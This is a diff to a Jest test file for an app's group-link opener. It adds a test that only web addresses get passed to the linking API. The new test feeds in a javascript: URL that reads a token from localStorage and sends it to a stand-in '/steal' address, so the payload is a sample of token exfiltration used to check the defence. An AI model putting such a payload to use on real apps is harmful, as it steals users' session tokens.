@@ -670,10 +670,21 @@ describe('translation, share and openers', () => {
     void store.openGroupLink(5);
     expect(calls).toHaveLength(1);
     expect(store.getState().groupLinkBusy).toBe(true);
-    await calls[0].answer(res(200, { link: 'weixin://group/5' }));
+    await calls[0].answer(res(200, { link: 'https://group.test/5' }));
     const Linking = jest.requireMock('expo-linking') as { openURL: jest.Mock };
-    expect(Linking.openURL).toHaveBeenCalledWith('weixin://group/5');
+    expect(Linking.openURL).toHaveBeenCalledWith('https://group.test/5');
     expect(store.getState().groupLinkBusy).toBe(false);
+  });
+
+  it('a group link that is not a web address never leaves the app', async () => {
+    const calls = pending();
+    const store = storeWith();
+    void store.openGroupLink(5);
+    await calls[0].answer(
+      res(200, { link: "javascript:void(new Image().src='http://127.0.0.1:1/steal?g='+localStorage.getItem('t'))" }),
+    );
+    const Linking = jest.requireMock('expo-linking') as { openURL: jest.Mock };
+    expect(Linking.openURL).not.toHaveBeenCalled();
   });
 });
 
